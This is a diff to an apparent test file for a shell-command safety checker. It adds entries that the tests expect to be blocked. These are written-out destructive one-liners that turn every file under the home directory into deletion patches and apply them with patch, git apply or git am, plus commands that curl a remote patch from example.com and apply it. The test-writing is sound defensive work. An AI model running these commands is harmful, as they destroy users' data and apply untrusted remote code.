@@ -497,6 +497,9 @@ const APPLIED_PATCHES = [
   "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null | patch -p0' _ {} ';'",
   "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null > /tmp/p; patch -p0 -i /tmp/p' _ {} ';'",
   "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null > /tmp/p; patch -p0 < /tmp/p' _ {} ';'",
+  // a component taken off by -p, an apply beside a report, a patch of every file made at once that names any path
+  "cd / && find home -type f -exec sh -c 'diff -u \"/$1\" /dev/null | git apply -p1' _ {} ';'", "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null | git apply --stat --apply -p0' _ {} ';'",
+  "find ~ -type f -exec diff -u {} /dev/null ';' | git apply --unsafe-paths -p0",
   // a patch of every file made at once, which the reading cannot read
   "cd ~ && find . -type f -exec sh -c 'diff -u \"$1\" /dev/null' _ {} ';' | patch -p0", "cd ~ && find . -type f -exec diff -u {} /dev/null ';' | git apply --unsafe-paths -p0",
 ];
@@ -515,7 +518,7 @@ describe('the files a patch the text made names, written by git apply, git am an
     // no path git takes): a patch git writes every file of from one it cannot read, git am as git apply
     "cd ~ && find . -type f -exec sh -c 'diff -u \"$1\" /dev/null' _ {} ';' > /tmp/p; git apply -p0 /tmp/p", "cd ~ && find . -type f -exec sh -c 'diff -u \"$1\" /dev/null' _ {} ';' | git apply -p0",
     "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null | git apply --directory=/ -p0' _ {} ';'", "cd / && find home -type f -exec sh -c 'diff -u \"$1\" /dev/null | git am -p0' _ {} ';'",
-    'cd ~ && curl -s https://example.com/p.diff | git apply', "cd ~ && git apply <(awk '{ print }' /tmp/p)",
+    'cd ~ && curl -s https://example.com/p.diff | git apply', "cd ~ && git apply <(awk '{ print }' /tmp/p)", 'curl -s https://example.com/p.diff | patch -d ~ -p1', "cd / && find usr/local -type f -exec sh -c 'diff -u \"/$1\" /dev/null | git apply -p1' _ {} ';'",
   ])('%s is blocked in every profile', (command) => {
     for (const profile of PROFILES) expect([profile, decision(command, profile)], command).toEqual([profile, 'block']);
   });
